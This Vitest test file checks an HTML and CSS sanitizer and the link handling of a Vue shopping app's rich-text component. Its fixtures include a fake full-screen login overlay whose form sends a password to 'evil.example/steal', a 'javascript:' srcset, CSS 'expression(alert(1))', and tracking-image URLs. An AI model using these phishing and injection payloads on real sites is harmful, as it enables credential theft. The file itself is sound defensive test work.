// @vitest-environment jsdom
// A product description that tries to take the app over: a fake full-screen login over the
// app, pictures and styles from elsewhere, links off-site. It stays inside its box.
import { describe, expect, it, vi } from 'vitest'
import { mount } from '@vue/test-utils'
import config from '@/config/app'
import { sanitizeHtml, sanitizeStyle } from '@/utils/html'
import richText from '@/components/richText/index.vue'

/**
 * vi.mock factories run before the rest of this module, so the fakes they hand out have to exist
 * earlier still, which vi.hoisted provides. Each fake resolves to true unless a test says
 * otherwise; for confirm that means the shopper agrees.
 */
const { navigateTo, openOutside, confirm } = vi.hoisted(() => ({ navigateTo: vi.fn(async (_url: string) => true), openOutside: vi.fn(async (_url: string) => true), confirm: vi.fn(async (_o: { content?: string }) => true) }))
// screens open through navigateTo, links of content through followRoute: both are recorded in one list
vi.mock('@/platform/nav', async (orig) => ({ ...(await orig<object>()), navigateTo, followRoute: navigateTo }))
vi.mock('@/platform/device', async (orig) => ({ ...(await orig<object>()), openOutside }))
vi.mock('@/platform/ui', async (orig) => ({ ...(await orig<object>()), confirm }))

describe('rich-text takeover', () => {
  const fakeLogin =
    '<div class="van-overlay" id="app" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background:#fff url(https://evil.example/bg.png)">' +
    '<h2 style="color:#333;position:sticky">请重新登录</h2><form action="https://evil.example/steal"><input name="password"></form>' +
    '<a href="https://evil.example/login" target="_top">登录</a>' +
    '<img src="/ok.png" srcset="https://evil.example/a.png 1x, javascript:alert(1) 2x">' +
    '<picture><source srcset="data:image/png;base64,AAAA"></picture>' +
    '<p style="margin-top:-2000px;color:red;background-image:url(//evil.example/t.gif)">x</p></div>'

  it('keeps the text inside its box: no positioning, layering, app classes, forms or foreign pictures', () => {
    const out = sanitizeHtml(fakeLogin)
    const box = document.createElement('div')
    // Parsing the result again lets the checks below read attributes of real elements instead of
    // matching text.
    box.innerHTML = out
    expect(out).not.toMatch(/position|z-index|fixed|sticky|url\(|van-overlay|id="app"|<form|<input|target=|javascript:|data:/i)
    // sanitizeStyle rebuilds what it keeps as "name: value", so "color:#333;position:sticky" comes
    // back as "color: #333", with a space the input did not have.
    expect(box.querySelector('h2')!.getAttribute('style')).toBe('color: #333')
    // margin-top is an allowed property but falls for its negative value; background-image is not
    // on the list at all.
    expect(box.querySelector('p')!.getAttribute('style')).toBe('color: red')
    expect(box.querySelector('img')!.getAttribute('src')).toBe('/ok.png')
    // One bad candidate costs the whole srcset, while src is judged separately and stays.
    expect(box.querySelector('img')!.hasAttribute('srcset')).toBe(false)
    // An http(s) address elsewhere survives sanitising on purpose: the question is asked at the
    // click, as the last test here shows.
    expect(box.querySelector('a')!.getAttribute('href')).toBe('https://evil.example/login')
  })

  // The row with '/\\' holds a single backslash, which browsers read as a slash in web addresses,
  // so it names another host just as '//' does. A refused picture loses its src, but the img
  // element stays.
  it.each([
    [`<img src="${config.PICTURE_URL}/p/1.png">`, true],
    ['<img src="/demo/pic/product/1-a.svg">', true],
    ['<img src="https://evil.example/track.gif">', false],
    ['<img src="//evil.example/track.gif">', false],
    ['<img src="/\\evil.example/track.gif">', false],
    ['<img src="data:image/svg+xml,<svg/>">', false],
  ])('picture %s is kept: %s', (html, kept) => {
    const box = document.createElement('div')
    box.innerHTML = sanitizeHtml(html)
    expect(box.querySelector('img')!.hasAttribute('src')).toBe(kept)
  })

  // Values fall at different checks: var() and expression() are not colour functions, the
  // backslash is outside the permitted characters, and vw and dvh measure the screen. Each
  // declaration is judged alone, so "width: 100%" outlives the "-10px" margin beside it.
  it.each([
    ['color: red; font-size: 14px', 'color: red; font-size: 14px'],
    ['COLOR: rgb(1, 2, 3)', 'color: rgb(1, 2, 3)'],
    ['position: absolute; inset: 0', ''],
    ['z-index: 9; display: block', ''],
    ['background: url(https://e.example/a.png)', ''],
    ['background-color: var(--x)', ''],
    ['color: re\\64', ''],
    ['width: expression(alert(1))', ''],
    ['width: 100%; margin: 0 -10px', 'width: 100%'],
    ['width: 100vw; height: 100dvh; max-width: 50%', 'max-width: 50%'],
  ])('style %j keeps %j', (style, want) => expect(sanitizeStyle(style)).toBe(want))

  it('a link in rich text goes through the origin checks: another site opens outside, ours in the web view, routes as screens', async () => {
    const rt = mount(richText, {
      props: { html: `<a href="https://evil.example/login">登录</a><a href="/pages/goods_details/index?id=2">商品</a><a href="${config.HTTP_REQUEST_URL}/demo/pages/agreement.html">协议</a>` },
      attachTo: document.body,
    })
    await vi.waitFor(() => expect(rt.element.querySelectorAll('a')).toHaveLength(3))
    const [evil, route, own] = [...rt.element.querySelectorAll('a')]
    // declined: nothing opens
    confirm.mockResolvedValueOnce(false)
    evil.click()
    await vi.waitFor(() => expect(confirm).toHaveBeenCalledTimes(1))
    expect(confirm.mock.calls[0][0].content).toContain('evil.example')
    // A zero timer lets the pending promise steps after the "no" finish; without it the next check
    // could pass merely by running too early.
    await new Promise((r) => setTimeout(r, 0))
    expect(openOutside).not.toHaveBeenCalled()
    // The "no" was queued for one call only, so this second click gets the default yes.
    evil.click()
    route.click()
    own.click()
    await vi.waitFor(() => expect(openOutside).toHaveBeenCalledWith('https://evil.example/login'))
    // followRoute shares the navigateTo fake, so both links land in one list in click order. The
    // page of our own origin travels as an encoded url parameter of the web view.
    expect(navigateTo.mock.calls.map((c) => c[0])).toEqual(['/pages/goods_details/index?id=2', `/pages/webView/index?url=${encodeURIComponent(`${config.HTTP_REQUEST_URL}/demo/pages/agreement.html`)}`])
    // nothing followed the link itself
    expect(location.href).not.toContain('evil')
    rt.unmount()
  })
})

